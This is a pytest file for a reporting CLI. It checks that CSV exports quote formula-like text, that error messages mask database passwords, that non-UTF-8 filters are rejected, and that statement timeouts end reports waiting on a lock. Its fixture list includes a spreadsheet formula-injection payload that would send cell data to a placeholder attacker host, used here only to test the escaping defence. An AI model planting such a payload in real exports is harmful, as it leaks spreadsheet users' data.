"""What the command keeps from going where it must not: passwords into messages,
formulas into spreadsheets, text that is not UTF-8 into a query, a report waiting on a
lock for good."""

from __future__ import annotations

import contextlib
import csv
import io
import os
import subprocess
import sys

import pytest

from reports import cli

HOSTILE = ['=HYPERLINK("http://evil.example/?"&A1,"click")', "+1", "-x", "@SUM(A1)", "\tx", "\rx"]


@contextlib.contextmanager
def hostile_bands(db):
    """approval_bands with a row per hostile note, each with a negative lower bound."""
    with db.engine.begin() as connection:
        for number, note in enumerate(HOSTILE):
            connection.exec_driver_sql(
                "INSERT INTO ui_tintora.approval_bands VALUES (%s, -0.5, 0, '#fff', %s)",
                (f"hostile{number}", note),
            )
    try:
        yield
    finally:
        with db.engine.begin() as connection:
            connection.exec_driver_sql(
                "DELETE FROM ui_tintora.approval_bands WHERE band LIKE 'hostile%%'"
            )


@pytest.mark.parametrize("to_file", [True, False], ids=["--csv FILE", "--format csv"])
@pytest.mark.parametrize("raw", [False, True], ids=["spreadsheet", "--raw-csv"])
def test_csv_text_a_spreadsheet_would_run_is_quoted_numbers_kept(run, db, tmp_path, to_file, raw):
    target = tmp_path / "bands.csv"
    output = ["--csv", str(target)] if to_file else ["--format", "csv"]
    with hostile_bands(db):
        argv = ["colors", "approval_bands", "--db", db.url, *output]
        result = run(*argv, *(["--raw-csv"] if raw else []))
    assert result.status == 0, result.err
    text = target.read_bytes().decode("utf-8") if to_file else result.out
    rows = {row["band"]: row for row in csv.DictReader(io.StringIO(text, newline=""))}
    for number, note in enumerate(HOSTILE):
        row = rows[f"hostile{number}"]
        assert row["note"] == (note if raw else "'" + note)
        assert row["lower_bound"] == "-0.5"  # a number, never quoted
    others = [row for band, row in rows.items() if not band.startswith("hostile")]
    assert others and not any(row["note"].startswith("'") for row in others)


# Every host is a socket folder with no server: nothing is looked up on a name server.
URL_FORMS = [
    ("raw @ in the password", "postgresql://analyst:p@ssSECRET@/warehouse?host=/nonexistent"),
    ("percent-encoded", "postgresql://analyst:p%40ssSECRET@/warehouse?host=/nonexistent"),
    ("password parameter", "postgresql://analyst@/warehouse?host=/nonexistent&password=ssSECRET"),
    ("several socket hosts", "postgresql://analyst:ssSECRET@/w?host=/nonexistent&host=/nowhere"),
    ("key=value", "host=/nonexistent password=ssSECRET dbname=warehouse"),
    ("key=value quoted", "host=/nonexistent password='ss SECRET' dbname=warehouse"),
]  # fmt: skip


@pytest.mark.parametrize("url", [url for _, url in URL_FORMS], ids=[i for i, _ in URL_FORMS])
@pytest.mark.parametrize("source", ["--db", cli.ENV_URL])
def test_no_message_shows_the_password(run, monkeypatch, url, source):
    if source == "--db":
        result = run("approval", "--db", url)
    else:
        monkeypatch.setenv(cli.ENV_URL, url)
        result = run("approval")
    assert result.status in (1, 2) and result.out == ""
    assert len(result.err.splitlines()) == 1
    assert "SECRET" not in result.err and "p@ss" not in result.err


@pytest.mark.parametrize(
    "url",
    [
        "postgresql://u:ssSECRET@h1:5432,h2:5433/db",
        "postgresql://u:p@ss@SECRET@h1:5432,h2:5433/db?sslmode=require",
        "postgresql://u@h1,h2/db?password=ssSECRET&sslpassword=ssSECRET",
        "user=u password = ssSECRET host=h1,h2",
    ],
)
def test_shown_url_hides_the_password_of_every_shape(url):
    from reports.database.urls import shown_url

    shown = shown_url(url)
    assert "SECRET" not in shown and "***" in shown
    assert "h1" in shown  # the rest stays, to say which database it was


def test_filter_value_not_utf8_refused_before_any_database_work():
    argv = [sys.executable, "-m", "reports", "affid", "--filter", b"affid=\xff\xfeok"]
    argv += ["--db", "postgresql://u@/d?host=/nonexistent"]
    env = {k: v for k, v in os.environ.items() if k != cli.ENV_URL}
    result = subprocess.run(argv, capture_output=True, text=True, env=env, timeout=120)
    assert (result.returncode, result.stdout) == (2, "")
    assert result.stderr == (
        "reports affid: error: argument --filter: not valid UTF-8: affid=\\xff\\xfeok "
        "(see 'reports affid --help')\n"
    )


def _lock_waiting_run(db, date_options, *extra: str, env_extra=None) -> subprocess.CompletedProcess:
    """The approval report, run while its table is locked by another session."""
    env = {k: v for k, v in os.environ.items() if k != cli.ENV_URL}
    env.update(env_extra or {})
    argv = [sys.executable, "-m", "reports", "approval", *date_options("approval")]
    with db.engine.connect() as blocker:
        blocker.exec_driver_sql("LOCK TABLE augmented_data.order_cycles IN ACCESS EXCLUSIVE MODE")
        try:
            return subprocess.run(
                [*argv, "--db", db.url, *extra],
                capture_output=True,
                text=True,
                env=env,
                timeout=120,
            )
        finally:
            blocker.rollback()


@pytest.mark.parametrize(
    ("extra", "env_extra"),
    [(["--statement-timeout", "0.5"], None), ([], {"REPORTS_STATEMENT_TIMEOUT": "0.5"})],
    ids=["option", "environment"],
)
def test_statement_timeout_ends_a_report_that_waits(db, date_options, extra, env_extra):
    result = _lock_waiting_run(db, date_options, *extra, env_extra=env_extra)
    assert (result.returncode, result.stdout) == (1, "")
    assert result.stderr == (
        "reports approval: error: the query failed: canceling statement due to statement timeout\n"
    )


@pytest.mark.parametrize(
    ("option", "environment", "shown"),
    [(None, None, "5min"), ("7", None, "7s"), (None, "0.25", "250ms"), ("0", "9", "0")],
)
def test_report_sessions_get_the_statement_timeout(db, monkeypatch, option, environment, shown):
    from reports.cli import database
    from reports.render.progress import Progress

    monkeypatch.delenv(database.ENV_STATEMENT_TIMEOUT, raising=False)
    if environment is not None:
        monkeypatch.setenv(database.ENV_STATEMENT_TIMEOUT, environment)
    given = [] if option is None else ["--statement-timeout", option]
    from reports.cli.arguments import database_options

    args = cli.build_parser().parse_args(["affid", "--db", db.url, *given])
    with database.database(database_options(args), Progress()) as connected:
        with connected.engine.connect() as connection:
            setting = connection.exec_driver_sql("SHOW statement_timeout").scalar()
    assert setting == shown
